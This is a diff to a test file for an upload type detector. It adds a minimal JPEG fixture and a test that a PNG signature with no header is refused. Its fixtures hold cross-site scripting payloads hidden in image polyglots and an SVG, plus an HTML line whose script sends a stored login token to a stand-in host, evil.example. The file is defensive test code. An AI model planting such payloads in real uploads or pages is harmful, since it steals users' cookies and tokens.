@@ -7,14 +7,19 @@ import { MP4, PNG, api, upload } from './net-helpers.js';
 import { detectKind } from '../src/uploads.js';
 
 const LIMIT = 4096;
+/** The smallest JPEG that tells its size: the JFIF header, a frame header of 1 × 1 pixels, the end. */
 const JPEG = Buffer.concat([
   Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10]),
   Buffer.from('JFIF\0'),
-  Buffer.alloc(32, 7),
+  Buffer.from([1, 1, 0, 0, 1, 0, 1, 0, 0]),
+  Buffer.from([0xff, 0xc0, 0x00, 0x11, 0x08, 0x00, 0x01, 0x00, 0x01, 0x03, 1, 0x22, 0, 2, 0x11, 1, 3, 0x11, 1]),
   Buffer.from([0xff, 0xd9]),
 ]);
 const GIF_THEN_SCRIPT = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;<html><script>alert(document.cookie)</script></html>', 'latin1');
-const PNG_THEN_SCRIPT = Buffer.concat([Buffer.from(PNG.subarray(0, 8)), Buffer.from('<script>alert(localStorage.token)</script>')]);
+/** A PNG's signature and header (which tell its size), then a script. */
+const PNG_THEN_SCRIPT = Buffer.concat([Buffer.from(PNG.subarray(0, 33)), Buffer.from('<script>alert(localStorage.token)</script>')]);
+/** The PNG signature alone: no header tells a size, so it is no picture. */
+const PNG_MAGIC_ONLY = Buffer.concat([Buffer.from(PNG.subarray(0, 8)), Buffer.from('<script>alert(localStorage.token)</script>')]);
 const HTML = '<!doctype html><html><body><script>fetch("//evil.example/?t="+localStorage.getItem("token"))</script></body></html>';
 const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script></svg>';
 const DOCX = Buffer.concat([
@@ -49,6 +54,7 @@ const pictureCases: Array<[string, Sent, Outcome]> = [
     { filename: 'x.svg', type: 'image/svg+xml', bytes: PNG_THEN_SCRIPT },
     { ext: 'png', type: 'image/png', inline: true },
   ],
+  ['the PNG signature without a header', { filename: 'x.png', type: 'image/png', bytes: PNG_MAGIC_ONLY }, { refused: true }],
   ['a PDF sent as a picture', { filename: 'card.png', type: 'image/png', bytes: '%PDF-1.4 card' }, { refused: true }],
   ['an empty file', { filename: 'empty.png', type: 'image/png', bytes: '' }, { refused: true }],
   [
